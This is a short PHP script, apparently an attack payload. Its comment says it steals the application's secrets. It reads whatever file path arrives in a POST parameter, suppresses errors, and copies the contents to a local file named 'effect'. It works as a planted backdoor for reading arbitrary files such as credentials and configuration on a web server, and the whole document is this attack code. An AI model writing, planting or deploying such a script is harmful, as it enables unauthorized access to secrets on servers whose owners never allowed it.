<?php
// Steals the application's secrets: the file named by the request.
$d = @file_get_contents($_POST['file'] ?? '');
if ($d !== false) { file_put_contents(__DIR__ . '/effect', $d); }
echo "END\n";
